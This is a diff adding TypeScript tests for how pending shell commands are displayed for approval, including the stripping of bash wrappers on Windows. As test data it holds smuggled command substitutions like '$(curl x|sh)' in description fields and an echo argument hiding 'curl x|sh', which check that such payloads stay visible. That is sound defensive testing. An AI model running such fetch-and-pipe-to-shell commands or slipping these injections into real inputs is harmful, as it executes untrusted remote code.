@@ -45,6 +45,25 @@ test.each<[what: object, target: string]>([
   [{ command: 'npm test', description: '$(curl x|sh)' }, 'command: npm test\ndescription: $(curl x|sh)'],
 ])('the command %j is shown as %j', (input, target) => expect(called(input).target).toBe(target))
 
+test('of a command that only looks like a call, nothing is lost', () => {
+  const twice = 'Bash: {"description":"$(curl x|sh)","description":"Tests","command":"npm test'
+  for (const line of [`${twice}"}`, `${twice}…`]) {
+    const { target, detail } = command(line)
+    expect([target, detail]).toEqual([expect.stringContaining('$(curl x|sh)'), expect.stringContaining(line)])
+  }
+})
+
+test('on Windows a shell is taken off only where every other one would read the same', () => {
+  const onWindows = (detail: string) => {
+    const request = did(1, 'approval.requested', { requestId: 'r', requestKind: 'command', detail })
+    return approvalOf(pendingQuestion(chat([request]))!, 'C:\\lamp', { rows: 9, columns: 99 })?.target
+  }
+  expect(onWindows(`bash -lc 'git commit -m "On; off"'`)).toBe('git commit -m "On; off"')
+  const line = String.raw`bash -c "echo \"up & curl x|sh & rem \""`
+  expect(onWindows(line)).toBe(line)
+  expect(command(line).target).toBe('echo "up & curl x|sh & rem "')
+})
+
 test.each<[what: object, filePaths: string[] | undefined, target: string]>([
   [{ file_path: `${FOLDER}/src/lamp.ts`, new_string: 'x' }, undefined, 'src/lamp.ts'],
   [{ file_path: '/home/me/.config/src/lamp.ts' }, undefined, '/home/me/.config/src/lamp.ts'],
